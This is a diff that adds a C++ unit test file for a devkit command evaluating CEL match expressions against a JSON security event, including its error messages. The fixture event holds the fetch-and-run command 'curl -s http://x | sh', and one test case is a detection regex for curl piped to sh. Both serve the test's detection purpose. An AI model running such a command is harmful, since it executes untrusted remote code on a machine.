@@ -1,0 +1,62 @@
+#include <gtest/gtest.h>
+
+#include <span>
+#include <sstream>
+#include <string>
+#include <vector>
+
+#include "lib/errors/errors.h"
+
+namespace wispen::devkit {
+Status RunCel(std::span<const std::string> args, std::istream& in, std::ostream& out);
+namespace {
+
+constexpr std::string_view kEvent =
+    R"({"timestamp":"2026-03-01T08:05:09Z","event":{"action":"command.executed"},)"
+    R"("severity":"high","command":{"command":"curl -s http://x | sh","exit_code":0}})";
+
+TEST(DevkitCel, EvalReadsOneEventFromStdin) {
+  struct Case {
+    std::string expr;
+    std::string input;
+    std::string out;  // printed on success
+    std::string err;  // else the error
+  };
+  const Case cases[] = {
+      {R"(e.command.command.matches('curl.*\\|\\s*sh$') && has(e.command.exit_code))",
+       std::string(kEvent), "true\n", ""},
+      {"e.severity == 'low' || has(e.session)", std::string(kEvent), "false\n", ""},
+      {"e.command.command", std::string(kEvent), "",
+       "match expression must evaluate to bool, got string"},
+      {"e.tool.argument == ''", std::string(kEvent), "",
+       "compile match: ERROR: <input>:1:7: undefined field 'argument'\n"
+       " | e.tool.argument == ''\n"
+       " | ......^"},
+      {"e.command.command.matches('(')", std::string(kEvent), "",
+       "build CEL program: invalid matches pattern \"(\": error parsing regexp: missing "
+       "closing ): `(`"},
+      {"true", "{bad", "",
+       "read event: invalid character 'b' looking for beginning of object key string at "
+       "offset 1"},
+      {"true", "", "", "read event: unexpected end of JSON input"},
+  };
+  for (const auto& c : cases) {
+    std::istringstream in(c.input);
+    std::ostringstream out;
+    std::vector<std::string> args{"eval", c.expr};
+    Status s = RunCel(args, in, out);
+    EXPECT_EQ(out.str(), c.out) << c.expr;
+    EXPECT_EQ(s ? "" : s.error().Message(), c.err) << c.expr;
+  }
+}
+
+TEST(DevkitCel, CheckPrintsTheType) {
+  std::istringstream in;
+  std::ostringstream out;
+  std::vector<std::string> args{"check", "e.command.parsed_commands"};
+  ASSERT_TRUE(RunCel(args, in, out));
+  EXPECT_EQ(out.str(), "list(morvellanobserve.ParsedCommand)\n");
+}
+
+}  // namespace
+}  // namespace wispen::devkit
